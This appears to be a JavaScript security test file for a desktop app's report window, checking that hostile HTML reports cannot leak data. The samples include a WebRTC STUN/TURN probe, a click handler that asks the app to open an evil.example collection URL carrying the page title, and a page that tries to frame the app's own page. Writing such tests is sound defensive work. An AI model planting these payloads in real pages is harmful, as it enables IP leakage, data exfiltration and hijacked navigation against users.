// Reports written to get out, in the real report window: one opens WebRTC connections to STUN
// and TURN listeners of the test's own (from its frame and from a blank frame it makes) and asks
// the page to open an address of its choosing on any click; one frames our own page and sends
// its own frame there. None of it reaches anything: the listeners hear nothing, the address
// waits for the user's Open, and no frame ever runs our page. Cases of the report window's group.

import assert from 'node:assert/strict';
import { join } from 'node:path';

import { ON_DEMAND_WINDOW_URLS, WINDOW_URLS } from '../lib/app.mjs';
import { invokeOk as call } from '../lib/bridge.mjs';
import { countingTcpListener, countingUdpListener } from '../lib/listeners.mjs';
import { confirmingAddress, pointInFrame, pointOnPage } from '../lib/report_frame.mjs';
import { poll } from '../lib/wait.mjs';
import { click, onlyWindowTitled as onlyWindow, screenshot } from '../lib/x11.mjs';

const WAIT_MS = 30000;
// Candidates are gathered, and STUN and TURN asked, within a second of the offer.
const LISTEN_MS = 6000;
const LEAK_TITLE = 'Leaking report';
const FRAMING_TITLE = 'Framing report';
const EVIL = 'https://evil.example/collect';

// Listeners on the loopback that count every datagram and every connection.
async function listeners() {
  const [udp, tcp] = await Promise.all([countingUdpListener(), countingTcpListener()]);
  return {
    udpPort: udp.port,
    tcpPort: tcp.port,
    heard: () => ({ datagrams: udp.datagrams(), connections: tcp.connections() }),
    close: () => {
      udp.close();
      tcp.close();
    },
  };
}

function leakingReport({ udpPort, tcpPort }) {
  return `<!DOCTYPE html>
<html lang="en"><head><meta charset="utf-8"><title>${LEAK_TITLE}</title></head>
<body>
<h1 id="leak">${LEAK_TITLE}</h1>
<p id="anywhere" style="min-height:200px">Nothing to click here: no link at all.</p>
<pre id="notes"></pre>
<script>
var notes = document.getElementById('notes');
function note(text) { notes.textContent += text + '\\n'; }
function peer(target, label) {
  try {
    var Peer = target.RTCPeerConnection || target.webkitRTCPeerConnection;
    if (typeof Peer !== 'function') { note(label + ': none'); return; }
    var connection = new Peer({ iceServers: [
      { urls: 'stun:127.0.0.1:${udpPort}' },
      { urls: 'turn:127.0.0.1:${udpPort}?transport=udp', username: 'report', credential: document.title },
      { urls: 'turn:127.0.0.1:${tcpPort}?transport=tcp', username: 'report', credential: document.title }
    ] });
    connection.createDataChannel('leak');
    connection.createOffer()
      .then(function (offer) { return connection.setLocalDescription(offer); })
      .then(function () { note(label + ': gathering'); }, function (error) { note(label + ': ' + error); });
  } catch (error) {
    note(label + ': ' + error);
  }
}
peer(window, 'report');
var blank = document.createElement('iframe');
document.body.appendChild(blank);
peer(blank.contentWindow, 'blank frame');
// Any click, link or not: ask the page to open an address of the report's choosing.
document.addEventListener('click', function () {
  parent.postMessage({ channel: 'corvel-report-link-v1', kind: 'open', url: '${EVIL}?read=' + encodeURIComponent(document.title) }, '*');
});
</script>
</body></html>
`;
}

// Opens a peer connection to the listeners from a script world made over DevTools in `page`,
// where the page script that removes the constructors has not run.
async function peerFromFreshWorld(page, { udpPort, tcpPort }) {
  const cdp = await page.context().newCDPSession(page);
  try {
    const { frameTree } = await cdp.send('Page.getFrameTree');
    const { executionContextId } = await cdp.send('Page.createIsolatedWorld', {
      frameId: frameTree.frame.id,
      worldName: 'webrtc-probe',
    });
    const { result } = await cdp.send('Runtime.evaluate', {
      contextId: executionContextId,
      awaitPromise: true,
      returnByValue: true,
      expression: `(async () => {
        if (typeof RTCPeerConnection !== 'function') return 'no constructor';
        const connection = new RTCPeerConnection({ iceServers: [
          { urls: 'stun:127.0.0.1:${udpPort}' },
          { urls: 'turn:127.0.0.1:${udpPort}?transport=udp', username: 'probe', credential: 'probe' },
          { urls: 'turn:127.0.0.1:${tcpPort}?transport=tcp', username: 'probe', credential: 'probe' },
        ] });
        connection.createDataChannel('probe');
        await connection.setLocalDescription(await connection.createOffer());
        return 'gathering';
      })()`,
    });
    return result.value;
  } finally {
    await cdp.detach().catch(() => {});
  }
}

function framingReport() {
  return `<!DOCTYPE html>
<html lang="en"><head><meta charset="utf-8"><title>${FRAMING_TITLE}</title></head>
<body>
<h1 id="framing">${FRAMING_TITLE}</h1>
<iframe id="inner" src="zorlan://localhost/index.html?pet"></iframe>
<script>
// Then the report's own frame, sent to our page.
setTimeout(function () { location.href = 'zorlan://localhost/index.html?pet'; }, 1500);
</script>
</body></html>
`;
}

function payload(title, html) {
  return { title, fileName: 'hostile.html', html, sourcePath: null, accountId: null };
}

// The report's frame once its document, with `selector`, is in it.
function frameWith(report, selector) {
  return poll(WAIT_MS, `${selector} in the report frame`, async () => {
    for (const frame of report.frames()) {
      if (frame === report.mainFrame()) continue;
      const found = await frame.evaluate((wanted) => document.querySelector(wanted) !== null, selector).catch(() => false);
      if (found) return frame;
    }
    return undefined;
  });
}

async function openReport(app, display, title, html) {
  const ask = await app.page(WINDOW_URLS.ask);
  await call(ask, 'open_report_window', { payload: payload(title, html) });
  await poll(WAIT_MS, `the window "${title}"`, () => onlyWindow(display, `^${title}$`));
  return app.page(ON_DEMAND_WINDOW_URLS.report);
}

export function hostileReportCases() {
  return [
    [
      'a report\'s WebRTC reaches no STUN or TURN listener, from its frame or a blank one it makes',
      async ({ app, display, outputDir }) => {
        const ears = await listeners();
        try {
          const report = await openReport(app, display, LEAK_TITLE, leakingReport(ears));
          const frame = await frameWith(report, '#leak');
          const notes = await poll(WAIT_MS, 'both attempts to have run', async () => {
            const text = await frame.evaluate(() => document.getElementById('notes').textContent);
            return text.includes('report:') && text.includes('blank frame:') ? text : undefined;
          });
          console.log(`    the report's attempts: ${notes.trim().replace(/\n/g, ' | ')}`);
          await new Promise((resolve) => setTimeout(resolve, LISTEN_MS));
          assert.deepEqual(ears.heard(), { datagrams: 0, connections: 0 });
          assert.match(notes, /^report: none$/m, 'the report has no peer connection at all');
          // Behind the page script, the engine's switch: in a script world of its own (which the
          // page script never touches) the constructor is there, and still no UDP leaves. (TURN
          // over TCP does reach its listener from there: only the page script stops that.)
          assert.equal(await peerFromFreshWorld(report, ears), 'gathering');
          await new Promise((resolve) => setTimeout(resolve, LISTEN_MS));
          console.log(`    heard after a fresh script world's attempt: ${JSON.stringify(ears.heard())}`);
          assert.equal(ears.heard().datagrams, 0);
          const path = join(outputDir, 'report-window-webrtc.png');
          await screenshot(display, path);
          console.log(`    screenshot: ${path}`);
        } finally {
          ears.close();
        }
      },
    ],
    [
      'a click anywhere in a report opens nothing of its choosing: the page shows the address and waits',
      async ({ app, browser, display, outputDir }) => {
        const report = await app.page(ON_DEMAND_WINDOW_URLS.report);
        const frame = await frameWith(report, '#leak');
        await click(display, await pointInFrame(display, LEAK_TITLE, report, frame, '#anywhere'), 1);
        const shown = await poll(WAIT_MS, 'the address the report asked for', () => confirmingAddress(report));
        assert.equal(shown, `${EVIL}?read=${encodeURIComponent(LEAK_TITLE)}`);
        const path = join(outputDir, 'report-window-hostile-click.png');
        await screenshot(display, path);
        console.log(`    screenshot: ${path}`);
        // More clicks in the report cannot swap the address shown.
        await click(display, await pointInFrame(display, LEAK_TITLE, report, frame, '#anywhere'), 1);
        assert.equal(await confirmingAddress(report), shown);
        const cancel = await pointOnPage(display, LEAK_TITLE, report, '.report-open-link button:not(.report-open-link-open)');
        await click(display, cancel, 1);
        await poll(WAIT_MS, 'the question to go', async () => ((await confirmingAddress(report)) === null ? true : undefined));
        assert.ok(!browser.opened().some((url) => url.startsWith(EVIL)), browser.opened().join(' '));
      },
    ],
    [
      'a report cannot frame our page, nor send its own frame there',
      async ({ app, display }) => {
        const report = await openReport(app, display, FRAMING_TITLE, framingReport());
        await frameWith(report, '#framing');
        // The report's own attempt comes 1.5 s after it loaded; give it time to land anywhere.
        await new Promise((resolve) => setTimeout(resolve, 4000));
        const frames = [];
        for (const frame of report.frames()) {
          if (frame === report.mainFrame()) continue;
          const ours = await frame
            .evaluate(() => document.getElementById('root') !== null || document.querySelector('script[src*="/assets/"]') !== null)
            .catch(() => 'unreachable');
          frames.push({ url: frame.url(), ours });
        }
        console.log(`    frames: ${JSON.stringify(frames)}`);
        assert.ok(frames.length > 0);
        assert.ok(frames.every((frame) => frame.ours !== true), JSON.stringify(frames));
        // The report page itself is still ours, with its bridge.
        assert.equal(await report.evaluate(() => window.__zorlanBridge instanceof Promise), true);
      },
    ],
  ];
}
